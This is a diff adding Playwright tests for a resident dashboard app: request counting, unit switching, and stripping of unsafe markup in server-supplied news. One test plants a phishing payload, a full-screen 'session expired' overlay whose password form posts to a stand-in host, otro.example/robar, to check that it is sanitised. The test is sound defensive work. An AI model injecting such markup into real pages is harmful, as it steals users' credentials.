@@ -51,6 +51,24 @@ test.describe('the resident dashboard', () => {
     expect(endpointRequests.map(operationOf).sort()).toEqual(['37', '5']);
   });
 
+  test('a fresh home page asks once for the dashboard and the balance; coming back asks once more', async ({
+    page,
+    openApp,
+    endpointRequests,
+  }) => {
+    await signedInHome(page, openApp, '1001');
+    const dashboards = () => endpointRequests.filter((r) => operationOf(r) === '37').length;
+    const balances = () => endpointRequests.filter((r) => operationOf(r) === '5').length;
+    await expect.poll(() => [dashboards(), balances()]).toEqual([1, 1]);
+    await home(page).locator('.shortcut[href="/liquidaciones"]').first().click();
+    await expect(home(page).locator('.download-pdf').first()).toBeVisible();
+    await home(page).locator('.navbar .back').click();
+    await expect.poll(() => [dashboards(), balances()]).toEqual([2, 2]);
+    // A second request of the sign-in would have been sent long before the return's.
+    await page.waitForLoadState('networkidle');
+    expect([dashboards(), balances()]).toEqual([2, 2]);
+  });
+
   test('a unit at zero is a credit, in green', async ({ page, openApp }) => {
     await signedInHome(page, openApp, '1002');
     await expect(home(page).locator('#saldo_init')).toHaveText('SALDO A FAVOR');
@@ -134,6 +152,25 @@ test.describe('the resident dashboard', () => {
     expect(await home(page).locator('#notas_propietario').innerHTML()).not.toContain('onerror');
   });
 
+  test('server markup in the news cannot lay a form of its own over the app', async ({ page, openApp }) => {
+    await page.route('**/apis/api.php*', async (route) => {
+      if (operationOf(route.request()) !== '37') return route.continue();
+      const response = await route.fetch();
+      const reply = await response.json();
+      reply.detalle.notes =
+        '<div style="position:fixed;inset:0;z-index:99999;color:#c00">Sesión vencida' +
+        '<form action="https://otro.example/robar" method="post"><input name="contrasena" type="password">' +
+        '<button>Ingresar</button></form></div><style>.page{display:none}</style>';
+      return route.fulfill({ response, json: reply });
+    });
+    await signedInHome(page, openApp, '1001');
+    const news = home(page).locator('#notas_propietario');
+    await expect(news).toContainText('Sesión vencida');
+    await expect(news.locator('form, input, button, style')).toHaveCount(0);
+    await expect(news.locator('div')).toHaveCSS('position', 'static');
+    await expect(news.locator('div')).toHaveCSS('color', 'rgb(204, 0, 0)');
+  });
+
   test('the refresh icon asks again behind the "Cargando ..." overlay', async ({ page, openApp }) => {
     await signedInHome(page, openApp, '1001');
     let release: () => void = () => undefined;
@@ -152,7 +189,6 @@ test.describe('the resident dashboard', () => {
 
   test('a refused balance says "Acceso Denegado. " and signs out', async ({ page, openApp }) => {
     await signedInHome(page, openApp, '1001');
-    // The fresh home page asks twice (set up, then shown); both answers must be in before the refusal.
     await page.waitForLoadState('networkidle');
     await page.route('**/apis/api.php*', (route) =>
       operationOf(route.request()) === '5' ? route.fulfill({ json: { valid: 0 } }) : route.continue(),
@@ -178,6 +214,36 @@ test.describe('the resident dashboard', () => {
 });
 
 test.describe('unit switching', () => {
+  test('from an owner’s unit to a tenant’s takes "Encuestas" off the side menu', async ({
+    page,
+    openApp,
+  }) => {
+    await page.route('**/apis/api.php*', async (route) => {
+      if (operationOf(route.request()) !== '37') return route.continue();
+      const response = await route.fetch();
+      const reply = await response.json();
+      reply.detalle.hasRelatedUfs = 1;
+      reply.detalle.relatedUfs = [
+        { userId: '1001', uf_desc: 'UF 12', building_desc: 'Santa Fe' },
+        { userId: '2001', uf_desc: 'UF 7', building_desc: 'Santa Fe' },
+      ];
+      return route.fulfill({ response, json: reply });
+    });
+    await signedInHome(page, openApp, '1001');
+    await page.locator('#otros_bar').click();
+    await expect(page.locator('#votaciones')).toBeVisible();
+    await page.locator('#switch_uf').click();
+    await page.locator('.popup-ufs a', { hasText: 'UF 7' }).click();
+    await page.locator('.dialog-input').fill('demo2001');
+    await page.locator('.dialog-button', { hasText: 'OK' }).click();
+    await expect.poll(() => page.evaluate(() => localStorage.getItem('profile'))).toBe('inquilino');
+    await expect(page.locator('.page-current #saldo_init')).not.toHaveText('Saldo');
+    await page.locator('#otros_bar').click();
+    await expect(page.locator('#side_menu')).toBeVisible();
+    await expect(page.locator('#reclamos')).toBeVisible();
+    await expect(page.locator('#votaciones')).toBeHidden();
+  });
+
   test('to a unit with a saved password needs no prompt; to one without asks for it', async ({
     page,
     openApp,
